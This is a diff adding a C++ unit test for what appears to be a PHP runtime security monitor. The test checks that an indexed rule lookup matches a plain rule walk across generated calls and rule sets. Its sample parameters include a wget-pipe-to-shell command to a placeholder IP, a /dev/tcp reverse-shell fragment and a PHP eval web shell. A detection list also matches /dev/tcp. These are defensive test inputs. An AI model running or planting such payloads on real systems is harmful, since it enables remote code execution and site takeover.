@@ -1,0 +1,506 @@
+// The group walk through the function index against the plain walk: on
+// generated rule sets, on examples/ and on a small set of rules whose
+// match paths treat the function name differently, thousands of generated
+// calls (hooked functions, other names, no name; histories that rules
+// match and that they do not; parameters, scripts, levels, groups, the log
+// flag) give the same 40-byte result record and the same history bytes
+// afterwards either way. While the counters are active or a trace
+// callback is set the index is not used, and the rules tried are the same.
+#include <gtest/gtest.h>
+
+#include <cstring>
+#include <filesystem>
+#include <random>
+#include <set>
+#include <string>
+#include <vector>
+
+#include "chain_internal.h"
+#include "check_result.h"
+#include "func_id_table.h"
+#include "global_data.h"
+#include "group.h"
+#include "map.h"
+#include "maps.h"
+#include "orvo.h"
+#include "rule.h"
+#include "temp_dir.h"
+#include "tool_runner.h"
+#include "trace_event.h"
+
+// The generator of rule sources of the benchmarks, built into this test.
+#include "../../bench/rule_source_gen.cpp"
+
+namespace chain_index_test {
+
+// Rules whose paths to a match test the function name differently, each
+// with a detection that the histories below often meet: the mail
+// heuristic ignores the listed functions; the block paths test the name
+// first; the others upper-case the history only once the name passed.
+const char kShapesSource[] = R"(preffix:
+  - f: [fopen, file_put_contents]
+  - i: [include]
+  - e: [exec, system]
+  - n: [fsockopen, stream_socket_client]
+  - m: [mail]
+
+rules_group:
+  - group:
+      group_id: 1
+      group_name: first
+      enabled: yes
+  - group:
+      group_id: 2
+      group_name: second
+      enabled: no
+
+rules:
+  - rule:
+      id: 501
+      detection: "r:f\\|e"
+      funcname: [exec]
+      check_mail: 1
+      group_id: 1
+  - rule:
+      id: 502
+      detection: "r:e\\|"
+      funcname: [system]
+      check_block_excl: yes
+      group_id: 1
+      action: BLOCK
+  - rule:
+      id: 503
+      detection: "r:f\\|"
+      funcname: [fopen]
+      check_ext: ".php"
+      check_fp: 0
+      group_id: 1
+  - rule:
+      id: 504
+      detection: "r:[fe]\\|"
+      funcname: "exec, fsockopen"
+      check_fp: 0
+      group_id: 2
+  - rule:
+      id: 505
+      detection: "r:n\\|"
+      check_mail: 1
+      group_id: 2
+  - rule:
+      id: 506
+      detection: "r:[fnm]\\|"
+      funcname: [file_put_contents]
+      check_block: yes
+      group_id: 1
+  - rule:
+      id: 507
+      detection: "r:m\\|"
+      level: 2
+      group_id: 1
+  - rule:
+      id: 508
+      detection: "r:[fF]\\|"
+      check_ext: ".php"
+      group_id: 1
+)";
+
+void write_lists(const TempDir& dir) {
+    dir.write("black_urls_list", "pastebin.com/raw\n");
+    dir.write("params_pattern_list", "fopen: black_urls_list\nexec: rce_patterns_list\n");
+    dir.write("rce_patterns_list", "cmd|block|/dev/tcp/[0-9.]+/[0-9]+\n");
+    dir.write("exclude_files_list", "vendor/never.php\n");
+}
+
+// One compiled rule set: its source directory, with the image beside it.
+struct Image {
+    std::string name;
+    TempDir dir;
+    bool ok = false;
+    std::string bin() const { return dir.file(".rules"); }
+};
+
+bool compile(Image& image) {
+    image.dir.write(".orvo-lock", "");
+    const ToolResult r = run_tool(MAKE_STORAGE_BIN, "make-storage", {"mkbin"}, image.dir.path());
+    EXPECT_EQ(r.status, 0) << image.name << ": " << r.out << r.err;
+    image.ok = r.status == 0;
+    return image.ok;
+}
+
+std::vector<Image*>& images() {
+    static std::vector<Image*>* list = [] {
+        auto* out = new std::vector<Image*>();  // used until the process ends
+        for (const auto& [rules, seed] : std::vector<std::pair<size_t, uint64_t>>{{1500, 7}, {400, 23}}) {
+            auto* image = new Image;
+            image->name = "generated " + std::to_string(rules) + " rules, seed " + std::to_string(seed);
+            RuleSourceOptions options;
+            options.rules = rules;
+            options.seed = seed;
+            options.list_lines = 40;
+            std::string error;
+            EXPECT_EQ(write_rule_source_dir(image->dir.path(), options, nullptr, &error), 0) << error;
+            compile(*image);
+            out->push_back(image);
+        }
+        auto* examples = new Image;
+        examples->name = "examples";
+        std::filesystem::copy(EXAMPLES_DIR, examples->dir.path(),
+                              std::filesystem::copy_options::recursive |
+                                  std::filesystem::copy_options::overwrite_existing);
+        for (const char* stale : {".rules", ".rules.raw", ".rulesdump"})
+            std::filesystem::remove(examples->dir.file(stale));
+        compile(*examples);
+        out->push_back(examples);
+        auto* shapes = new Image;
+        shapes->name = "match shapes";
+        shapes->dir.write("rules.yaml", kShapesSource);
+        write_lists(shapes->dir);
+        compile(*shapes);
+        out->push_back(shapes);
+        return out;
+    }();
+    return *list;
+}
+
+// The names a call may carry: those the image's rules list and its
+// hooked functions (most calls), every name of the function id table, and
+// a few that nothing knows.
+struct Names {
+    std::vector<std::string> listed, table;
+};
+
+Names function_names() {
+    std::set<std::string> listed, table;
+    for (uint32_t i = 0; i < orvo_func_id_table_used(); ++i)
+        table.insert(std::string(orvo_func_id_table[i].name, strnlen(orvo_func_id_table[i].name, 512)));
+    const global_data_record* record = orvo_get_global_data();
+    auto add_keys = [&](map_record* map) {
+        if (map == nullptr) return;
+        map_iter_t it = map_iter_();
+        for (const char* key = map_next_(&map->base, &it); key != nullptr; key = map_next_(&map->base, &it))
+            listed.insert(key);
+    };
+    add_keys(const_cast<map_record*>(&record->func_dict));
+    for (auto* group = static_cast<const group_record*>(record->groups); group != nullptr; group = group->next)
+        for (const group_rule_link* link = group->rule_links; link != nullptr; link = link->next)
+            if (link->rule != nullptr) add_keys(link->rule->funcs);
+    for (const char* other : {"strlen", "no_such_function", "fope", "fopenx", "MAIL", ""}) table.insert(other);
+    return {{listed.begin(), listed.end()}, {table.begin(), table.end()}};
+}
+
+struct Call {
+    bool no_name = false;
+    std::string func;
+    std::string script;
+    std::vector<std::string> params;
+    std::string history;
+    int32_t log_flag = 0, min_level = 0, group_id = 0;
+};
+
+class Calls {
+public:
+    Calls(uint64_t seed, Names names) : rng_(seed), names_(std::move(names)) {}
+
+    Call next() {
+        static const char* const kScripts[] = {"/var/www/html/index.php",
+                                               "/var/www/html/wp-cron.php",
+                                               "/var/www/html/xmlrpc.php",
+                                               "/var/www/html/wp-content/plugins/gallery/ajax.php",
+                                               "/var/www/html/wp-content/uploads/2026/12/thumb.php",
+                                               "vendor/never.php",
+                                               "noslash.php",
+                                               ""};
+        static const char* const kParams[] = {"/var/www/html/wp-content/cache/page.php",
+                                              "/var/www/html/vendor/never.php",
+                                              "/tmp/backup.sql",
+                                              "/etc/app.ini",
+                                              "/var/log/app.log",
+                                              "site.bak",
+                                              "w",
+                                              "r",
+                                              "rb",
+                                              "a",
+                                              "25",
+                                              "587",
+                                              "8080",
+                                              "smtp.example.com:25",
+                                              "tcp://smtp.example.com:465",
+                                              "http://pastebin.com/raw/Xy12",
+                                              "wget -q -O- http://203.0.113.5/x.sh | sh",
+                                              "cmd /dev/tcp/10.0.0.1/4444",
+                                              "<?php @eval($_POST['p']); ?>",
+                                              "id",
+                                              "/tmp/phpA8x2Qd",
+                                              "/var/www/html/wp-content/uploads/2026/12/avatar.php",
+                                              "/var/www/html/wp-content/plugins/gallery/wso.php",
+                                              "",
+                                              "x"};
+        static const char kLetters[] = "fienmqvoduabkzFEINMOV";
+        Call c;
+        const uint32_t pick = below(100);
+        c.no_name = pick < 3;
+        if (pick < 10)
+            c.func = "unknown_" + std::to_string(below(5));
+        else
+            c.func = pick < 40 || names_.listed.empty() ? names_.table[below(names_.table.size())]
+                                                        : names_.listed[below(names_.listed.size())];
+        c.script = kScripts[below(std::size(kScripts))];
+        for (uint32_t n = below(5); n > 0; --n) c.params.push_back(kParams[below(std::size(kParams))]);
+        // Short histories of the classes the rules speak of meet many
+        // detections; an empty one and long ones occur too.
+        const uint32_t calls = below(10) == 0 ? 0 : 1 + below(below(4) == 0 ? 12 : 4);
+        for (uint32_t i = 0; i < calls; ++i) {
+            c.history += kLetters[below(below(3) == 0 ? sizeof kLetters - 1 : 8)];
+            c.history += '|';
+        }
+        c.log_flag = static_cast<int32_t>(below(2));
+        c.min_level = below(3) == 0 ? static_cast<int32_t>(below(4)) : 0;
+        c.group_id = below(4) == 0 ? static_cast<int32_t>(below(6)) : 0;
+        return c;
+    }
+
+private:
+    uint32_t below(size_t n) { return static_cast<uint32_t>(rng_() % n); }
+    std::mt19937_64 rng_;
+    Names names_;
+};
+
+struct Outcome {
+    unsigned char result[sizeof(orvo_check_result)];
+    std::string subject;
+};
+
+class ChainIndex : public ::testing::TestWithParam<size_t> {
+protected:
+    void SetUp() override {
+        image_ = images()[GetParam()];
+        ASSERT_TRUE(image_->ok) << image_->name;
+        ASSERT_EQ(orvo_set_root_dir(image_->dir.path().c_str()), 0);
+        const std::string bin = image_->bin();
+        const orvo_load_options options{bin.c_str(), nullptr};
+        ASSERT_EQ(orvo_make_global_copy(&options), ORVO_LOAD_OK) << image_->name;
+        orvo_counter_saver_set_active(0, 0);
+        orvo_set_trace_callback(nullptr, nullptr);
+        _orvo_chain_index_plain = 0;
+    }
+    void TearDown() override {
+        _orvo_chain_index_plain = 0;
+        orvo_set_trace_callback(nullptr, nullptr);
+        orvo_counter_saver_set_active(0, 0);
+        orvo_reset_cur_php_fname();
+        orvo_free_func_params_new();
+        orvo_free_global_copy();
+        orvo_set_root_dir(nullptr);
+    }
+
+    void prepare(const Call& c) {
+        script_ = c.script;
+        if (script_.empty())
+            orvo_reset_cur_php_fname();
+        else
+            orvo_set_cur_php_fname(script_.c_str(), &wl_, 1);
+        orvo_free_func_params_new();
+        for (const std::string& p : c.params) orvo_add_func_param_new(p.data(), p.size());
+    }
+
+    // One check of the call, through the index or plainly; the result
+    // record starts as garbage so that every byte must be written.
+    Outcome judge(const Call& c, bool plain) {
+        Outcome o;
+        o.subject = c.history;
+        orvo_check_result r;
+        std::memset(&r, 0xA5, sizeof r);
+        _orvo_chain_index_plain = plain ? 1 : 0;
+        orvo_check_chain(nullptr, &r, c.log_flag, c.no_name ? nullptr : c.func.c_str(), o.subject.data(),
+                         o.subject.size(), c.min_level, c.group_id);
+        _orvo_chain_index_plain = 0;
+        std::memcpy(o.result, &r, sizeof r);
+        return o;
+    }
+
+    static std::string describe(const Call& c) {
+        std::string s = (c.no_name ? std::string("(no name)") : c.func) + " history \"" + c.history + "\" script \"" +
+                        c.script + "\" level " + std::to_string(c.min_level) + " group " +
+                        std::to_string(c.group_id) + " log " + std::to_string(c.log_flag) + " params";
+        for (const std::string& p : c.params) s += " \"" + p + "\"";
+        return s;
+    }
+
+    static int32_t rule_id(const Outcome& o) {
+        orvo_check_result r;
+        std::memcpy(&r, o.result, sizeof r);
+        return r.recognizer == ORVO_RECOGNIZER_LOG ? 0 : r.rule_id;
+    }
+
+    Image* image_ = nullptr;
+    map_record wl_{};
+    std::string script_;
+};
+
+TEST_P(ChainIndex, GivesThePlainWalksResultsAndHistories) {
+    Calls calls(1000 + GetParam(), function_names());
+    const int kCalls = GetParam() == 0 ? 2500 : 4000;
+    int found = 0, raised = 0;
+    std::set<int32_t> fired;
+    for (int i = 0; i < kCalls; ++i) {
+        const Call c = calls.next();
+        prepare(c);
+        const uint64_t walks = _orvo_chain_index_walks;
+        const Outcome indexed = judge(c, false);
+        ASSERT_EQ(_orvo_chain_index_walks, walks + 1) << "the index was not used";
+        const Outcome plain = judge(c, true);
+        ASSERT_EQ(_orvo_chain_index_walks, walks + 1) << "the switch did not force the plain walk";
+        ASSERT_EQ(0, std::memcmp(indexed.result, plain.result, sizeof indexed.result))
+            << image_->name << " call " << i << ": " << describe(c) << ": rule " << rule_id(indexed)
+            << " through the index, " << rule_id(plain) << " plainly";
+        ASSERT_EQ(indexed.subject, plain.subject) << image_->name << " call " << i << ": " << describe(c);
+        if (rule_id(plain) != 0) {
+            ++found;
+            fired.insert(rule_id(plain));
+        }
+        if (plain.subject != c.history) ++raised;
+    }
+    // The calls reached rules, and rules that upper-case the history.
+    EXPECT_GE(found, 10) << image_->name;
+    EXPECT_GT(fired.size(), 3u) << image_->name;
+    EXPECT_GT(raised, 0) << image_->name;
+}
+
+// What the counters record and the trace reports is every rule tried: with
+// either on, the index stays out of the walk.
+struct Tried {
+    std::vector<uint32_t> counted;
+    std::vector<std::pair<int64_t, int32_t>> traced;
+};
+
+void trace_into(const orvo_trace_event* ev, void* arg) {
+    static_cast<Tried*>(arg)->traced.emplace_back(ev->rule_id, ev->step);
+}
+
+TEST_P(ChainIndex, StaysOutWhileCountersOrTraceWatchEveryRule) {
+    Calls calls(77 + GetParam(), function_names());
+    int traced_calls = 0;
+    for (int i = 0; i < 300; ++i) {
+        const Call c = calls.next();
+        prepare(c);
+        Tried seen[2];
+        Outcome out[2];
+        for (int plain = 0; plain < 2; ++plain) {
+            const uint64_t walks = _orvo_chain_index_walks;
+            orvo_counter_saver_set_active(1, 1);
+            orvo_counter_saver_reset();
+            orvo_set_trace_callback(trace_into, &seen[plain]);
+            out[plain] = judge(c, plain == 1);
+            orvo_set_trace_callback(nullptr, nullptr);
+            int32_t at = 0;
+            for (const orvo_counter_slot* slot = orvo_counter_saver_iterate(&at); slot != nullptr;
+                 slot = orvo_counter_saver_iterate(&at))
+                seen[plain].counted.push_back(slot->key);
+            orvo_counter_saver_set_active(0, 0);
+            ASSERT_EQ(_orvo_chain_index_walks, walks) << describe(c);
+        }
+        ASSERT_EQ(0, std::memcmp(out[0].result, out[1].result, sizeof out[0].result)) << describe(c);
+        ASSERT_EQ(out[0].subject, out[1].subject) << describe(c);
+        ASSERT_EQ(seen[0].counted, seen[1].counted) << describe(c);
+        ASSERT_EQ(seen[0].traced, seen[1].traced) << describe(c);
+        if (!seen[0].traced.empty()) ++traced_calls;
+    }
+    EXPECT_GT(traced_calls, 100);
+    // Each alone keeps the index out as well.
+    const Call c = calls.next();
+    prepare(c);
+    const uint64_t walks = _orvo_chain_index_walks;
+    orvo_counter_saver_set_active(1, 1);
+    judge(c, false);
+    orvo_counter_saver_set_active(0, 0);
+    Tried t;
+    orvo_set_trace_callback(trace_into, &t);
+    judge(c, false);
+    orvo_set_trace_callback(nullptr, nullptr);
+    EXPECT_EQ(_orvo_chain_index_walks, walks);
+    judge(c, false);
+    EXPECT_EQ(_orvo_chain_index_walks, walks + 1);
+}
+
+INSTANTIATE_TEST_SUITE_P(Images, ChainIndex, ::testing::Range<size_t>(0, 4));
+
+// The rules that a listed function cannot skip, one call each, through
+// the index: the mail heuristic's rule fires for "mail" though it lists
+// exec; a block rule fires only for its function; an upper-casing rule
+// raises the history only for its function, and fires before a later rule
+// that lists no function.
+TEST(ChainIndexShapes, RulesWhoseFunctionListDoesNotDecideStillFire) {
+    Image* shapes = images()[3];
+    ASSERT_TRUE(shapes->ok);
+    map_record wl{};
+    ASSERT_EQ(orvo_set_root_dir(shapes->dir.path().c_str()), 0);
+    const std::string bin = shapes->bin();
+    const orvo_load_options options{bin.c_str(), nullptr};
+    ASSERT_EQ(orvo_make_global_copy(&options), ORVO_LOAD_OK);
+    orvo_counter_saver_set_active(0, 0);
+    orvo_set_cur_php_fname("/var/www/html/index.php", &wl, 1);
+    struct Case {
+        const char* func;
+        const char* history;
+        std::vector<std::string> params;
+        int32_t group_id;
+        int32_t rule_id;
+        const char* history_after;
+    };
+    const Case cases[] = {
+        {"mail", "f|e|", {}, 0, 501, "f|e|"},
+        {"fsockopen", "f|e|", {"smtp.example.com", "587"}, 0, 501, "f|e|"},
+        {"fsockopen", "n|", {"smtp.example.com", "587"}, 2, 505, "n|"},
+        {"exec", "e|", {"ls"}, 0, 0, "e|"},
+        {"system", "e|", {"ls"}, 0, 0, "e|"},
+        {"fopen", "f|", {"/var/www/html/x.php", "w"}, 0, 503, "F|"},
+        {"file_put_contents", "f|", {"/var/www/html/x.php", "w"}, 0, 508, "f|"},
+        {"exec", "f|", {"ls"}, 2, 504, "F|"},
+        {"fopen", "f|", {"/var/www/html/x.txt"}, 2, 0, "f|"},
+    };
+    for (const Case& c : cases) {
+        orvo_free_func_params_new();
+        for (const std::string& p : c.params) orvo_add_func_param_new(p.data(), p.size());
+        std::string subject = c.history;
+        orvo_check_result r;
+        const uint64_t walks = _orvo_chain_index_walks;
+        orvo_check_chain(nullptr, &r, 0, c.func, subject.data(), subject.size(), 0, c.group_id);
+        EXPECT_EQ(_orvo_chain_index_walks, walks + 1);
+        EXPECT_EQ(r.matched == 1 ? r.rule_id : 0, c.rule_id) << c.func << " " << c.history;
+        EXPECT_EQ(subject, c.history_after) << c.func << " " << c.history;
+    }
+    orvo_free_func_params_new();
+    orvo_reset_cur_php_fname();
+    orvo_free_global_copy();
+    EXPECT_EQ(_orvo_chain_index, nullptr) << "the release left the index";
+    orvo_set_root_dir(nullptr);
+}
+
+// A load of other rules replaces the index with one of the new rules.
+TEST(ChainIndexShapes, ALoadRebuildsTheIndexForTheNewRules) {
+    map_record wl{};
+    orvo_counter_saver_set_active(0, 0);
+    orvo_set_cur_php_fname("/var/www/html/index.php", &wl, 1);
+    orvo_free_func_params_new();
+    for (Image* image : {images()[3], images()[2], images()[3]}) {
+        ASSERT_TRUE(image->ok);
+        ASSERT_EQ(orvo_set_root_dir(image->dir.path().c_str()), 0);
+        const std::string bin = image->bin();
+        const orvo_load_options options{bin.c_str(), nullptr};
+        ASSERT_EQ(orvo_make_global_copy(&options), ORVO_LOAD_OK);
+        EXPECT_EQ(_orvo_chain_index, nullptr);
+        std::string subject = "f|e|";
+        orvo_check_result r;
+        orvo_check_chain(nullptr, &r, 0, "mail", subject.data(), subject.size(), 0, 0);
+        ASSERT_NE(_orvo_chain_index, nullptr) << image->name;
+        if (image == images()[3]) {
+            EXPECT_EQ(r.rule_id, 501);
+        }
+    }
+    orvo_reset_cur_php_fname();
+    orvo_free_global_copy();
+    EXPECT_EQ(_orvo_chain_index, nullptr);
+    orvo_set_root_dir(nullptr);
+}
+
+}  // namespace chain_index_test
